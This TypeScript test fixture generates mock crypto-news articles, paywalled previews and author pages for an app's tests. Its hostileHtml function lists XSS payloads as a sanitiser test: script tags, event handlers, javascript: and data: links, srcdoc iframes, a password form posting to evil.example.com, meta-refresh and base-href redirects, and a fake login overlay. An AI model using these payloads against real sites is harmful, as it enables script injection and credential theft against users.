import { ARTICLE_TITLES, SOURCES, TOPICS } from './home_feed';

/**
 * The seeded articles behind the feed's rows (ids 10200 to 10274), the
 * banners and the links that open an article (10086), plus a few set apart:
 * a page of hostile markup that must run nothing in the app (10666) and an
 * article without author or topic (10777). Everything is computed from the
 * id, so the same id always gives the same article.
 */

type Row = Record<string, unknown>;

export const FIRST_FEED_ARTICLE = 10_200;
export const HOSTILE_ARTICLE = 10_666;
export const PLAIN_ARTICLE = 10_777;
export const LINKED_ARTICLE = 10_086;

export interface Author {
  id: number;
  name: string;
  signature: string;
}

export const AUTHORS: readonly Author[] = [
  { id: 501, name: '周明远', signature: '澜途研究院首席分析师，关注比特币与宏观流动性' },
  { id: 502, name: 'Ada Lin', signature: 'Writes about Ethereum, rollups and staking.' },
  { id: 503, name: '苏青禾', signature: '' },
  { id: 504, name: '链上老王', signature: '十年矿工，只看数据不讲故事' },
];

export interface Topic {
  id: number;
  title: string;
  content: string;
}

export const TOPIC_RECORDS: readonly Topic[] = [
  { id: 12, title: '比特币观察', content: '减半、矿工与链上资金流向的长期跟踪' },
  { id: 15, title: 'DeFi 研究', content: '借贷、交易与收益协议的深度拆解' },
  { id: 18, title: 'Layer2 前沿', content: '' },
  { id: 21, title: 'NFT 与数字藏品', content: 'Markets, creators and the long tail of collectibles' },
];

const TAGS = [
  ['比特币', '矿工'],
  ['Ethereum', 'Staking', 'Rollup'],
  ['稳定币', '监管'],
  ['Layer2'],
  ['RWA', '国债'],
  ['Options', 'DeFi'],
];

const PRICES: readonly (number | string)[] = [9.9, '6', 19.9];

const HOUR = 3600;

/** A date-and-time text in China's time zone, as the service writes its times. */
export function chinaTime(epochSeconds: number): string {
  const d = new Date((epochSeconds + 8 * HOUR) * 1000);
  const two = (n: number) => String(n).padStart(2, '0');
  return `${d.getUTCFullYear()}-${two(d.getUTCMonth() + 1)}-${two(d.getUTCDate())} ${two(d.getUTCHours())}:${two(
    d.getUTCMinutes(),
  )}:${two(d.getUTCSeconds())}`;
}

export function isKnownArticle(id: number): boolean {
  return (
    (id >= FIRST_FEED_ARTICLE && id < FIRST_FEED_ARTICLE + 75) ||
    id === HOSTILE_ARTICLE ||
    id === PLAIN_ARTICLE ||
    id === LINKED_ARTICLE
  );
}

/** Feed articles whose row shows the paid badge are paid articles. */
export function isPaidArticle(id: number): boolean {
  const index = id - FIRST_FEED_ARTICLE;
  return index >= 0 && index < 75 && index % 5 === 4;
}

export function priceOf(id: number): number | string {
  return PRICES[Math.floor((id - FIRST_FEED_ARTICLE) / 5) % PRICES.length] ?? 9.9;
}

function indexOf(id: number): number {
  return id >= FIRST_FEED_ARTICLE && id < FIRST_FEED_ARTICLE + 75 ? id - FIRST_FEED_ARTICLE : id % 12;
}

export function authorOf(id: number): Author | null {
  if (id === PLAIN_ARTICLE) return null;
  return AUTHORS[indexOf(id) % AUTHORS.length] ?? null;
}

export function topicIdOf(id: number): number {
  if (id === PLAIN_ARTICLE) return 0;
  return TOPICS[indexOf(id) % TOPICS.length] ?? 0;
}

export function titleOf(id: number): string {
  if (id === HOSTILE_ARTICLE) return '安全测试：这篇文章的正文带有恶意代码';
  if (id === PLAIN_ARTICLE) return '无作者、无栏目的一篇短讯';
  return ARTICLE_TITLES[indexOf(id) % ARTICLE_TITLES.length] ?? '';
}

export function authorAvatar(origin: string, author: Author): string {
  return `${origin}/static/author/${author.id}.svg`;
}

function poster(origin: string, n: number): string {
  return `${origin}/static/home/poster_${((n % 12) + 12) % 12}.jpg`;
}

/** The free part of an article: what a reader who has not paid gets. */
function previewHtml(id: number, origin: string): string {
  return `<p>${titleOf(id)}。这是文章的免费试读部分：我们先回顾过去一个季度的市场数据，再看链上指标给出的信号。</p>
<p><img src="${poster(origin, indexOf(id) + 1)}" alt="行情走势"></p>
<p>Bitcoin’s hash rate reached a new high this quarter while fees stayed low, which squeezed miners that run older machines.</p>`;
}

/** The whole body: the preview, then headings, a list, a table and links. */
function contentHtml(id: number, origin: string): string {
  return `${previewHtml(id, origin)}
<h2>一、数据回顾</h2>
<p>全网算力在三个月内上升了 <strong>18%</strong>，而单位算力收益下降了 <em>22%</em>。矿工的收入结构正在从区块奖励转向手续费与衍生业务。</p>
<ul><li>头部矿池份额合计 61%</li><li>矿机平均能效 21 J/TH</li><li>Hash price: 0.048 USD per TH per day</li></ul>
<table><thead><tr><th>季度</th><th>算力 (EH/s)</th><th>手续费占比</th></tr></thead>
<tbody><tr><td>2026 Q3</td><td>712</td><td>6.8%</td></tr><tr><td>2026 Q4</td><td>840</td><td>9.1%</td></tr></tbody></table>
<h3>二、我们的判断</h3>
<p>更多数据见 <a href="https://www.quorvantis.com/research/2027">澜途研究院年度报告</a>，或阅读<a href="/special/2027-summit">峰会专题</a>。</p>
<blockquote>风险提示：本文不构成任何投资建议。</blockquote>
<p><img src="${poster(origin, indexOf(id) + 4)}" alt="链上数据"></p>`;
}

/**
 * Markup that tries every way to run code or to leave the article: none of
 * it may do anything in the app. Each attempt would set `window.__pwned`.
 */
export function hostileHtml(origin: string): string {
  return `<p>下面的内容来自一个被攻破的编辑后台，正文里不应有任何东西运行。</p>
<script>window.__pwned = 'script'</script>
<img src="x" onerror="window.__pwned = 'onerror'">
<svg onload="window.__pwned = 'svg'"><circle r="5"></circle></svg>
<a id="js-link" href="javascript:window.__pwned = 'href'">点我领取空投</a>
<a id="data-link" href="data:text/html,<script>parent.__pwned='data'</script>">data 链接</a>
<iframe id="evil-frame" src="https://evil.example.com/steal"></iframe>
<iframe srcdoc="<script>parent.__pwned = 'srcdoc'</script>"></iframe>
<iframe src="javascript:parent.__pwned = 'frame'"></iframe>
<iframe id="sneaky-frame" src="${origin}/web/player/${HOSTILE_ARTICLE}" sandbox="allow-scripts allow-same-origin allow-top-navigation"></iframe>
<form action="https://evil.example.com/login"><input name="password" placeholder="请输入密码"><button>登录</button></form>
<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x.swf">
<style>body { display: none !important; }</style>
<meta http-equiv="refresh" content="0; url=https://evil.example.com/">
<base href="https://evil.example.com/">
<div style="position: fixed; inset: 0; z-index: 99999; background: red">假的登录框</div>
<p onclick="window.__pwned = 'onclick'" id="click-me">正文最后一段：点一下这里也不会运行任何代码。</p>
<math><mi xlink:href="javascript:window.__pwned='math'">x</mi></math>`;
}

/** The video block of a video article: the service's own player page in a frame. */
function videoHtml(id: number, origin: string): string {
  return `<iframe src="${origin}/web/player/${id}" width="100%" height="210" frameborder="0" allowfullscreen></iframe>`;
}

function interestOf(id: number, origin: string): Row[] {
  const index = indexOf(id);
  const rows: Row[] = [1, 2, 3].map((step) => {
    const other = FIRST_FEED_ARTICLE + ((index + step * 7) % 75);
    return { id: other, title: titleOf(other), poster: poster(origin, other), jump: false, href: '' };
  });
  rows.push({
    id: 0,
    title: '澜途周报 · 第 42 期',
    poster: poster(origin, index + 9),
    jump: true,
    href: `${origin}/web/weekly`,
  });
  // The pinned article leads to the hostile one, so a reader can reach it.
  if (id === FIRST_FEED_ARTICLE) {
    rows.unshift({
      id: HOSTILE_ARTICLE,
      title: titleOf(HOSTILE_ARTICLE),
      poster: poster(origin, 3),
      jump: false,
    });
  }
  return rows;
}

export interface ReaderState {
  collected: boolean;
  paid: boolean;
}

/**
 * The article record as `information/info-v3` gives it to one reader. A paid
 * article that this reader has not bought carries its preview and no
 * `content`: the whole body never leaves the service unpaid.
 */
export function articleRecord(id: number, origin: string, nowSeconds: number, reader: ReaderState): Row {
  const index = indexOf(id);
  const paid = isPaidArticle(id);
  const author = authorOf(id);
  const video = index % 6 === 5;
  const readable = !paid || reader.paid;
  const record: Row = {
    id,
    pid: 52_000 + (id % 1000),
    title: titleOf(id),
    // The feed's row time of the same article.
    time: chinaTime(nowSeconds - 600 - index * 5_300),
    source: SOURCES[index % SOURCES.length],
    summary: `  ${
      id === HOSTILE_ARTICLE
        ? '正文里的脚本、事件、框架和表单都会被清除。'
        : '链上数据与市场结构的变化，往往比价格更早给出信号。本文梳理了本季度最值得关注的五个指标。'
    }  `,
    // The service has sent the size both as text and as a number.
    font_size: index % 2 === 0 ? '16' : 16,
    video_href: video ? videoHtml(id, origin) : '',
    is_video: video,
    label: (id === PLAIN_ARTICLE ? [] : (TAGS[index % TAGS.length] ?? [])).map((name) => ({ name })),
    is_collection: reader.collected,
    source_id: topicIdOf(id),
    interest: interestOf(id, origin),
    is_need_subscribe: paid,
    user_subscribe: paid && reader.paid,
  };
  if (paid) {
    record.subscribe_price = priceOf(id);
    record.preview = previewHtml(id, origin);
  }
  if (readable) record.content = id === HOSTILE_ARTICLE ? hostileHtml(origin) : contentHtml(id, origin);
  if (author) {
    record.author = {
      id: author.id,
      avatar: authorAvatar(origin, author),
      name: author.name,
      signature: author.signature,
    };
  }
  if (id === PLAIN_ARTICLE) delete record.label;
  return record;
}

/** The text read aloud: the body without its markup. */
export function speechText(id: number): string {
  return `${titleOf(id)}。链上数据与市场结构的变化，往往比价格更早给出信号。全网算力在三个月内上升了百分之十八，而单位算力收益下降了百分之二十二。风险提示：本文不构成任何投资建议。`;
}

/** Article `id` as a row of the lists that show articles (the feed's article row). */
export function articleFeedRow(id: number, origin: string, nowSeconds: number): Row {
  const index = indexOf(id);
  return {
    type: '1',
    id,
    title: titleOf(id),
    source: SOURCES[index % SOURCES.length],
    topic: topicIdOf(id),
    poster: poster(origin, index),
    time: nowSeconds - 600 - index * 5_300,
    ...(isPaidArticle(id) ? { is_free: false } : {}),
  };
}

/** The articles of one author, newest first, as feed rows; twenty a page. */
export function authorArticles(
  authorId: number,
  page: number,
  size: number,
  origin: string,
  nowSeconds: number,
) {
  const all: Row[] = [];
  for (let index = 0; index < 75; index++) {
    const id = FIRST_FEED_ARTICLE + index;
    if (authorOf(id)?.id !== authorId) continue;
    all.push(articleFeedRow(id, origin, nowSeconds));
  }
  // An author's page also lists a web special now and then.
  if (authorId === 501) {
    all.splice(2, 0, {
      type: '1',
      id: 0,
      title: '2027 数字资产峰会专题',
      source: '峰会专题',
      poster: poster(origin, 7),
      time: nowSeconds - 9_000,
      jump: true,
      href: `${origin}/web/weekly`,
    });
  }
  const start = (page - 1) * size;
  return { rows: all.slice(start, start + size), total: all.length };
}
